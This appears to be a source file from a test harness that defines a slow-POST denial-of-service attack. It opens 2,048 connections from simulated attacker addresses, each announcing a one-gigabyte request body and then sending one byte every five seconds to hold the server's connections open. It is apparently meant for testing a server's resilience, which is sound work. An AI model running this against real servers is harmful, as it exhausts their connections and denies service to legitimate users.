import type { Socket } from 'node:net';
import { attackerAddress } from '../addresses';
import { inBatches, sleep, stopped, type Attack } from '../attack';
import { tcpTo } from '../raw-upgrade';

const ADDRESSES = 2048;
const BYTE_EVERY_MS = 5000;

export const slowPostsMany: Attack = {
  title: `${ADDRESSES.toLocaleString('en')} addresses each sending a POST of 10^9 bytes, one byte every 5 s`,
  spread: 'many addresses',
  phaseMs: 12_000,
  async run({ url, ready }) {
    const host = new URL(url).host;
    const sockets = (await inBatches(ADDRESSES, 256, async (n) => {
      const socket = await tcpTo(url, attackerAddress(n));
      socket?.write(`POST / HTTP/1.1\r\nHost: ${host}\r\nContent-Type: application/json\r\nContent-Length: 1000000000\r\n\r\n`);
      return socket;
    })).filter((socket): socket is Socket => socket !== null);
    const until = ready();
    while (!stopped(until)) {
      await sleep(BYTE_EVERY_MS);
      for (const socket of sockets) if (!socket.destroyed) socket.write('x');
    }
    const open = sockets.filter((socket) => !socket.destroyed).length;
    for (const socket of sockets) socket.destroy();
    return { summary: `${sockets.length} of ${ADDRESSES} connected, ${open} still open at the end` };
  },
};
